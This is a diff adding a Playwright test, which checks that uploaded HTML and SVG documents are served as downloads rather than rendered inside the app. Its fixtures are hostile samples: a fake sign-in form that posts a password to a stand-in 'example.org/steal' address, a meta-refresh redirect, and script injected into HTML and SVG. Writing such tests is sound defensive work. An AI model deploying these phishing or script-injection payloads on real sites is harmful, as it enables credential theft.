@@ -116,6 +116,34 @@ test.describe('item screens', () => {
     expect(await opened.evaluate(() => document.contentType)).toBe('text/plain');
   });
 
+  test('a stored HTML or SVG document is saved as a download, never shown as a page of the app', async ({ page, context }) => {
+    let tabs = 0;
+    context.on('page', () => tabs++);
+    const fakeSignIn =
+      '<meta http-equiv="refresh" content="0; url=https://example.org/">' +
+      '<form action="https://example.org/steal" method="post"><input name="password"></form>' +
+      '<script>localStorage.setItem("stolen", "yes")</script>';
+    const svg = '<svg xmlns="http://www.w3.org/2000/svg"><script>localStorage.setItem("stolen", "yes")</script></svg>';
+    const user = await registerUser();
+    await storeFile(user, 'uploaddoc.php', 'offer.html', 'text/html', Buffer.from(fakeSignIn));
+    await storeFile(user, 'uploaddoc.php', 'badge.svg', 'image/svg+xml', Buffer.from(svg));
+    await signIn(page, user);
+    await page.locator('ion-item.tile', { hasText: 'Documents' }).first().click();
+
+    for (const [title, bytes] of [['offer', fakeSignIn], ['badge', svg]] as const) {
+      await screen(page).locator('ion-item', { hasText: title }).first().click();
+      // The new tab's download is reported on the page that opened it.
+      const saved = page.waitForEvent('download');
+      await screen(page).getByText(`Open the document ${title}`).click();
+      expect(await readFile((await (await saved).path())!, 'utf8')).toBe(bytes);
+      await screen(page).locator('ion-back-button').click();
+    }
+    expect(await page.evaluate(() => localStorage.getItem('stolen'))).toBeNull();
+    // Each tab that the opener opened became a download at once: none of them is left showing a page.
+    expect(tabs).toBe(2);
+    await expect.poll(() => context.pages().length).toBe(1);
+  });
+
   test("a video's player points at the file URL, with the poster, the controls, metadata preload and inline play", async ({ page }) => {
     const bytes = Buffer.alloc(2048, 7);
     const user = await openFolderWith(page, 'Video', 'uploadvideo.php', { name: 'holiday.mp4', type: 'video/mp4', bytes });
